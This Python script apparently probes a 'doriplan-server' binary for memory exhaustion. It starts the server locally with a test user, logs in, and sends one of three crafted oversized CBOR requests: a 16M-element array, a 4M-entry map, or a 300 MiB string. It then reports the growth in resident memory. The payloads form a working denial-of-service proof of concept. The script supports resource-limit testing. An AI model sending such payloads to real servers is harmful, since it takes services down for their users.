#!/usr/bin/env python3
# Memory a doriplan-server grows by one hostile request after a login (loopback only).
# usage: request_cost.py SERVER_BINARY ATTACK   (ATTACK: texts16m | params4m | text300m)
import os, socket, struct, subprocess, sys, tempfile, time

def head(major, v):
    m = major << 5
    if v < 24: return bytes([m | v])
    if v < 256: return bytes([m | 24, v])
    if v < 65536: return bytes([m | 25]) + struct.pack('>H', v)
    if v < 2**32: return bytes([m | 26]) + struct.pack('>I', v)
    return bytes([m | 27]) + struct.pack('>Q', v)
def t(s):
    b = s.encode() if isinstance(s, str) else s
    return head(3, len(b)) + b
def frame(body): return struct.pack('>I', len(body)) + body

def rss(pid):
    d = {}
    for line in open(f'/proc/{pid}/status'):
        k, v = line.split(':', 1)
        d[k] = v.strip()
    return int(d['VmRSS'].split()[0]) // 1024, int(d['VmHWM'].split()[0]) // 1024

def recv_frame(s):
    def exact(n):
        b = b''
        while len(b) < n:
            c = s.recv(min(n - len(b), 1 << 20))
            if not c: return None
            b += c
        return b
    h = exact(4)
    if h is None: return None
    return exact(struct.unpack('>I', h)[0])

server, attack = sys.argv[1], sys.argv[2]
d = tempfile.mkdtemp(prefix='probeW')
db = os.path.join(d, 'a.sqlite')
subprocess.run([server, 'adduser', '--db', db, '--login', 'probe', '--fio', 'Проба Пробов'],
               input=b'probe-password-1\n', check=True, capture_output=True)
port = 23000 + os.getpid() % 1000
p = subprocess.Popen([server, 'serve', '--db', db, '--port', str(port)], stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
try:
    for _ in range(100):
        try:
            s = socket.create_connection(('127.0.0.1', port)); break
        except OSError: time.sleep(0.05)
    s.sendall(frame(head(5, 2) + t('hello') + t('svcVorlix.rdmVorlix') + t('version') + head(0, 1)))
    recv_frame(s)
    s.sendall(frame(head(5, 3) + t('id') + head(0, 1) + t('call') + t('DoLogin') + t('args') + head(4, 2) + t('probe') + t('probe-password-1')))
    recv_frame(s)
    time.sleep(0.3)
    before = rss(p.pid)
    if attack == 'texts16m':
        n = 16 * 1024 * 1024
        body = head(5, 3) + t('id') + head(0, 2) + t('call') + t('GetVVVer') + t('args') + head(4, n) + b'\x61\x61' * n
    elif attack == 'params4m':
        n = 4 * 1024 * 1024
        body = head(5, 3) + t('id') + head(0, 2) + t('open') + t('dsNS') + t('params') + head(5, n) + b'\x62@a\xf6' * n
    else:
        body = head(5, 3) + t('id') + head(0, 2) + t('call') + t('GetVVVer') + t('args') + head(4, 1) + t(b'x' * (300 * 1024 * 1024))
    start = time.time()
    s.sendall(frame(body))
    del body
    reply = recv_frame(s)
    took = time.time() - start
    time.sleep(0.5)
    after = rss(p.pid)
    text = ''
    if reply is not None:
        i = reply.find(b'error')
        text = reply[i + 6:][:200].decode('utf-8', 'replace') if i >= 0 else f'result, {len(reply)} bytes'
    print(f'{attack}: peak RSS {before[1]} -> {after[1]} MiB (+{after[1] - before[1]}), '
          f'held after {after[0]} MiB, reply in {took:.1f} s: {text!r}')
finally:
    p.terminate(); p.wait()
